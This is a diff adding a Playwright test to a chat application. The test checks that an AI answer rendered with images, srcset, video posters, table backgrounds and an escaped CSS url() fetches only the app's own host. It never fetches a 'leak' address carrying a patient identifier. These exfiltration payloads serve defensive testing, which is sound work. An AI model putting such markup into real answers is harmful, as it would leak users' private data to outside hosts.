@@ -1,4 +1,5 @@
 import type { Locator } from '@playwright/test'
+import { reportSheet } from '../sandbox/seed/pictures'
 import { button } from './support/buttons'
 import { expect, test } from './support/journey'
 
@@ -82,6 +83,26 @@ test('script in an answer runs nothing', async ({ app, screen, sandbox }) => {
   await expect(screen.getByText('完', { exact: true })).toBeVisible()
   await screen.getByText('陷阱').click()
   await expect(screen.locator('script, [onerror], [href^=javascript]')).toHaveCount(0)
+})
+
+test('an answer shows pictures of our own hosts, and asks no other host for anything', async ({
+  app,
+  page,
+  screen,
+  sandbox,
+}) => {
+  const own = reportSheet(sandbox.world, '生存曲线', ['示例'])
+  const leak = `${sandbox.url.replace('127.0.0.1', 'localhost')}/?patient=lin`
+  const answer = `![曲线](${own}) ![泄漏](${leak}) <img srcset="${own} 1x, ${leak} 2x"><video poster="${leak}"></video>
+<table background="${leak}"><tr><td style="background: u\\72l(${leak})">完</td></tr></table>`
+  const asked: string[] = []
+  page.on('request', (request) => asked.push(request.url()))
+  sandbox.control('scriptAnswers', { answer, pause: 5 })
+  await app.open(CHAT)
+  await ask(screen, '画一张图')
+  await expect(screen.getByText('完', { exact: true })).toBeVisible()
+  await expect.poll(() => asked).toContain(own)
+  expect(asked.filter((address) => address.includes('localhost'))).toEqual([])
 })
 
 test('a session that fails to open gets no questions, and a broken stream frees the screen', async ({
